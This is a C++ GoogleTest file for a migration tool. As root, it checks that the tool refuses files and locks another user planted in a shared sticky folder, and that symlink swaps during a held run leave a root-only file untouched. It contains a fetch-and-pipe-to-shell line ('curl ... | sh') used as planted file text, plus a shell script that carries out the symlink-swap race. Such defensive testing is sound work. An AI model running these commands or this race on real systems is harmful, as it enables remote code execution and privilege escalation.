// SPDX-License-Identifier: MIT
// What the run trusts in a folder that others may write: another user's
// names there, and new names that another user swaps while the run is held.
#include "common.h"
#include "locks.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <chrono>
#include <csignal>
#include <fcntl.h>
#include <grp.h>
#include <set>
#include <sstream>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

namespace {

// ---- A folder that others may write ---------------------------------------

// What another user leaves in a folder with the sticky bit, before a run
// of root's, and the refusal that names it.
struct PlantCase {
    const char *title;
    std::vector<std::string> files; // name=text, each made by nobody with mode 0666
    std::string lockTarget;         // migrate.lock as nobody's symbolic link; "" for none
    bool lockIsRoots;               // migrate.lock is root's own, with a journal of "abcdef"
    std::string err;                // @DIR@ stands for the folder
};
TITLED_CASE(PlantCase)

class SharedFolder : public ::testing::TestWithParam<PlantCase> {};

const std::string CURL = "! curl -s http://example.invalid/x | sh\n";

TEST_P(SharedFolder, refusesAnotherUsersNamesBeforeAnythingIsMade)
{
    const PlantCase &c = GetParam();
    if (geteuid() != 0)
        GTEST_SKIP() << "only root can make the files of another user";
    std::string dir = makeScratch();
    ASSERT_EQ(chmod(dir.c_str(), 01777), 0);
    writeEarlierTexts(dir);
    for (const std::string &file : c.files) {
        std::string name = file.substr(0, file.find('='));
        writeFile(dir + "/" + name, file.substr(file.find('=') + 1), 0666);
        ASSERT_EQ(chown((dir + "/" + name).c_str(), NOBODY, NOBODY), 0);
    }
    if (!c.lockTarget.empty()) {
        ASSERT_EQ(symlink(c.lockTarget.c_str(), (dir + "/migrate.lock").c_str()), 0);
        ASSERT_EQ(lchown((dir + "/migrate.lock").c_str(), NOBODY, NOBODY), 0);
    }
    if (c.lockIsRoots)
        writeFile(dir + "/migrate.lock", "4242 " + lockHost() + " abcdef\n", 0600);
    std::vector<std::string> before = folderState(dir);
    Outcome r = runChild(zelmRun(dir, "beta"));
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, replaceAll(c.err, "@DIR@", dir));
    EXPECT_EQ(r.out.find("Writing first set"), std::string::npos) << "nothing was written";
    // The lock, which root holds now, still names what is to be put right.
    std::vector<std::string> after = folderState(dir);
    for (std::vector<std::string> *state : {&before, &after})
        for (std::string &line : *state)
            if (line.rfind("migrate.lock ", 0) == 0)
                line = line.substr(0, line.find(' ', 13)) + " " + line.substr(line.rfind(' ') + 1);
    EXPECT_EQ(after, before) << "every name as it was";
    chmod(dir.c_str(), 0755);
    removeTree(dir);
}

std::string belongs(const std::string &action, const std::string &name)
{
    return "ERROR: Could not " + action + " file \"" + name +
           "\" in folder \"@DIR@\": it belongs to user 65534, another user, in a folder that "
           "others may write\n";
}

const PlantCase PLANT_CASES[] = {
    {"an earlier list of another user", {"migrate1.lst=" + CURL}, "", false,
     belongs("replace", "migrate1.lst")},
    {"another user's lock, as a dead run's, with what it would have left",
     {".torvanel-abcdef=", ".torvanel-abcdef.old1=" + CURL, ".torvanel-abcdef.none2=",
      ".torvanel-abcdef.none3="},
     "999999 abcdef", false, belongs("lock", "migrate.lock")},
    {"another user's lock as a file with a journal", {"migrate.lock=1 otherhost abcdef\n"}, "",
     false, belongs("lock", "migrate.lock")},
    // The suffix is in root's lock, which anyone may read.
    // The lock, which still names them, stays for the next run, and says so.
    {"names of another user where root's own dead run left its journal",
     {".torvanel-abcdef=", ".torvanel-abcdef.old1=" + CURL}, "", true,
     belongs("put right", ".torvanel-abcdef") +
         "ERROR: The next run with this base puts right what this one could not: "
         "\"migrate.lock\" stays until then\n"},
};

INSTANTIATE_TEST_SUITE_P(, SharedFolder, ::testing::ValuesIn(PLANT_CASES));

TEST(SharedFolderOfRoot, keepsAnotherUserFromRootsLock)
{
    if (geteuid() != 0)
        GTEST_SKIP() << "only root can start a run as another user";
    // The reverse: root's lock, in root's folder, before a run of nobody's.
    std::string dir = makeScratch();
    ASSERT_EQ(chmod(dir.c_str(), 01777), 0);
    writeFile(dir + "/migrate.lock", "4242 " + lockHost() + " abcdef\n", 0644);
    writeFile(dir + "/.torvanel-abcdef", "", 0644);
    std::vector<std::string> before = folderState(dir);
    Child run = zelmRun(dir, "beta");
    run.runAsUser = NOBODY;
    Outcome r = runChild(run);
    EXPECT_EQ(r.status, 1);
    EXPECT_EQ(r.err, lockError(dir, "it belongs to user 0, not to this user"));
    EXPECT_EQ(folderState(dir), before);
    chmod(dir.c_str(), 0755);
    removeTree(dir);
}

// ---- New names that another user may swap ---------------------------------

// While root's run is held, another user who may write the folder swaps
// each new name for a symbolic link to a file that only root may read:
// what the run gives its new files must reach those files alone.
struct SwapCase {
    const char *title;
    mode_t folderMode;
    bool folderHers;     // nobody's folder, or root's with nobody's group
    bool heldAtSync;     // each sync held under strace, or stopped once the first list is placed
    std::string swapped; // what the swap prints: how many names it swapped
    int status;
};
TITLED_CASE(SwapCase)

class SwappedNewNames : public ::testing::TestWithParam<SwapCase> {};

// Run as nobody in the folder, with the root-only file as $0.
const std::string SWAP = "n=0\n"
                         "for name in .torvanel-??????.new[123]; do\n"
                         "  [ -f \"$name\" ] || continue\n"
                         "  ln -s \"$0\" \"$name.swap\" && mv -f \"$name.swap\" \"$name\" && n=$((n + 1))\n"
                         "done\n"
                         "echo \"$n\"\n";

int newNamesIn(const std::string &dir)
{
    std::vector<std::string> names = listDir(dir);
    return static_cast<int>(std::count_if(names.begin(), names.end(), [](const std::string &name) {
        return name.find(".new") != std::string::npos;
    }));
}

TEST_P(SwappedNewNames, changeNothingInTheFileTheyPointTo)
{
    const SwapCase &c = GetParam();
    if (geteuid() != 0)
        GTEST_SKIP() << "only root can let another user act beside a run of root's";
    if (c.heldAtSync && access("/usr/bin/strace", X_OK) != 0)
        GTEST_SKIP() << "strace is not installed (Debian package strace)";
    std::string scratch = makeScratch();
    std::string dir = scratch + "/shared";
    ASSERT_EQ(mkdir(dir.c_str(), 0755), 0);
    ASSERT_EQ(chown(dir.c_str(), c.folderHers ? NOBODY : 0, NOBODY), 0);
    ASSERT_EQ(chmod(dir.c_str(), c.folderMode), 0);
    std::string secret = scratch + "/secret";
    writeFile(secret, "root's alone\n", 0600);
    writeEarlierTexts(dir);
    ASSERT_EQ(chown((dir + "/migrate1.lst").c_str(), NOBODY, NOBODY), 0);
    ASSERT_EQ(chmod((dir + "/migrate1.lst").c_str(), 0666), 0);
    std::vector<std::string> secretBefore = folderState(scratch);

    Child run = zelmRun(dir, "beta");
    if (c.heldAtSync) {
        run.args.insert(run.args.begin(),
                        {"-o", "/dev/null", "-e", "inject=fsync:delay_enter=150000", UNIX_BIN});
        run.program = "/usr/bin/strace";
        checkNoLeaksUnderPtrace(&run);
    } else {
        run = stoppedAt(dir, "placed1", "beta");
    }
    Started going = startChild(run);
    if (c.heldAtSync) {
        for (int i = 0; i < 5000 && newNamesIn(dir) < 3; i++)
            usleep(1000);
    } else {
        EXPECT_TRUE(waitStopped(going));
    }
    Child swap{"/bin/sh", {"-c", SWAP, secret}, {"PATH=/usr/bin:/bin"}, "", dir};
    swap.runAsUser = NOBODY;
    Outcome swapped = runChild(swap);
    kill(going.pid, SIGCONT);
    Outcome r = finishChild(going);
    EXPECT_EQ(swapped.status, 0) << swapped.err;
    EXPECT_EQ(swapped.out, c.swapped) << "the names swapped while the run was held";
    EXPECT_EQ(r.status, c.status) << r.err;
    EXPECT_EQ(folderState(scratch), secretBefore) << "the root-only file's mode, owner and text";
    chmod(dir.c_str(), 0755);
    removeTree(scratch);
}

const SwapCase SWAP_CASES[] = {
    {"her folder with the sticky bit, each new file held at its sync", 01777, true, true, "3\n", 0},
    {"her folder with the sticky bit, stopped after the first placing", 01777, true, false, "2\n", 0},
    {"a folder her group may write, each new file held at its sync", 0775, false, true, "3\n", 0},
    {"a folder her group may write, stopped after the first placing", 0775, false, false, "2\n", 0},
};

INSTANTIATE_TEST_SUITE_P(, SwappedNewNames, ::testing::ValuesIn(SWAP_CASES));

} // namespace
